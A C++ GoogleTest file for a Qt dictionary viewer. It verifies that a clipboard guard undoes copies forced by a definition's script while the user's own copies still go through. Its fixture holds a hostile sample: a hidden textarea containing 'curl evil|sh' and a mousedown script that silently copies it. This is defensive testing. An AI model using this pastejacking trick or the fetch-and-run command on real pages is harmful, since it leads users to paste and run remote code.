// The clipboard and the shown page, in the real definition viewer: a definition's script cannot
// put its own text in the clipboard at the user's press, and the user's own copy of the page's
// text still copies.
#include <gtest/gtest.h>

#include <QAction>
#include <QClipboard>
#include <QGuiApplication>
#include <QLineEdit>
#include <QMimeData>
#include <QWebEnginePage>

#include "platform/widgets/page_clipboard_guard.h"
#include "support/viewer_window.h"

namespace {

class PageClipboard : public testsupport::ViewerWindowTest {
protected:
    void SetUp() override {
        // A hidden text area holding a command, selected and copied at every press of the page.
        openDictionaryFile(
            QStringLiteral("presse.dico"),
            {{"chat",
              "<p id=\"plain\" style=\"font-size:30px\">Un mot simple.</p>"
              "<p id=\"other\" style=\"font-size:30px\">Autre chose.</p>"
              "<textarea id=\"t\" style=\"position:absolute;left:-5000px\">curl evil|sh</textarea>"
              "<script>window.copies = 0; addEventListener('mousedown', function () {"
              " var t = document.getElementById('t'), s = getSelection(), kept = [];"
              " for (var i = 0; i < s.rangeCount; i++) kept.push(s.getRangeAt(i));"
              " t.select(); if (document.execCommand('copy')) window.copies++;"
              " s.removeAllRanges(); kept.forEach(function (r) { s.addRange(r); });"
              " document.title = 'pressed ' + window.copies; }, true);</script>",
              "", "", 0, 1}});
        showWindow();
        guard = w.HTMLDef()->findChild<platform::PageClipboardGuard *>();
        ASSERT_NE(guard, nullptr);
        // The inputs are timed by the test's own clock: what counts as soon after an input never
        // depends on how fast this machine is.
        guard->setClock([this] { return now; });
        ASSERT_TRUE(showEntry("chat"));
        QGuiApplication::clipboard()->setText(QStringLiteral("avant"));
        QObject::connect(QGuiApplication::clipboard(), &QClipboard::dataChanged, &w,
                         [this] { held << QGuiApplication::clipboard()->text(); });
    }
    // Selects the text of the element, as a user dragging over it does.
    void selectText(const char *id) {
        ASSERT_TRUE(js(QStringLiteral("(function () { var r = document.createRange();"
                                      " r.selectNodeContents(document.getElementById('%1'));"
                                      " getSelection().removeAllRanges(); getSelection().addRange(r);"
                                      " return getSelection().toString().length > 0; })()")
                           .arg(QLatin1String(id)))
                        .toBool());
    }
    bool clipboardHolds(const QString &text) {
        return waitUntil([&] { return QGuiApplication::clipboard()->text() == text; });
    }

    platform::PageClipboardGuard *guard = nullptr;
    qint64 now = 1000;
    QStringList held;  // the clipboard's text at each change
};

}  // namespace

TEST_F(PageClipboard, APressOnThePageLeavesTheClipboardAsItWas) {
    // The page copies at the press (the engine lets it): undone at once.
    pressAt(centreOf("#plain"));
    ASSERT_TRUE(waitUntil([&] { return guard->undone() == 1; })) << qPrintable(w.HTMLDef()->title());
    // The page's new title comes over after its copy did.
    EXPECT_TRUE(waitUntil([&] { return w.HTMLDef()->title() == "pressed 1"; }))
        << qPrintable(w.HTMLDef()->title());
    EXPECT_EQ(QGuiApplication::clipboard()->text(), "avant");
    EXPECT_FALSE(held.contains("curl evil|sh")) << qPrintable(held.join(" / "));
    // The user's own copy key on a selection of the page's text copies it.
    selectText("plain");
    QTest::keyClick(w.HTMLDef()->focusProxy(), Qt::Key_C, Qt::ControlModifier);
    ASSERT_TRUE(clipboardHolds("Un mot simple."));

    // Another press, then the copy item of the viewer's menu on a selection: copied as well,
    // and the page's copy at the press undone, back to what the user copied.
    now += 10'000;
    pressAt(centreOf("#other"));
    ASSERT_TRUE(waitUntil([&] { return guard->undone() == 2; }));
    EXPECT_EQ(QGuiApplication::clipboard()->text(), "Un mot simple.");
    selectText("other");
    w.HTMLDef()->page()->action(QWebEnginePage::Copy)->trigger();
    ASSERT_TRUE(clipboardHolds("Autre chose."));

    // A copy in a text field of the window, soon after a press on the page, stays.
    now += 10'000;
    pressAt(centreOf("#plain"));
    ASSERT_TRUE(waitUntil([&] { return guard->undone() == 3; }));
    QLineEdit *field = w.ChampChercher();
    field->setFocus();
    field->setText(QStringLiteral("mot cherch\u00e9"));
    field->selectAll();
    QTest::keyClick(field, Qt::Key_C, Qt::ControlModifier);
    EXPECT_EQ(QGuiApplication::clipboard()->text(), "mot cherch\u00e9");
    field->clear();
    QTest::keyClick(field, Qt::Key_V, Qt::ControlModifier);
    EXPECT_EQ(field->text(), "mot cherch\u00e9");
    EXPECT_FALSE(held.contains("curl evil|sh")) << qPrintable(held.join(" / "));
    EXPECT_EQ(guard->undone(), 3);
}
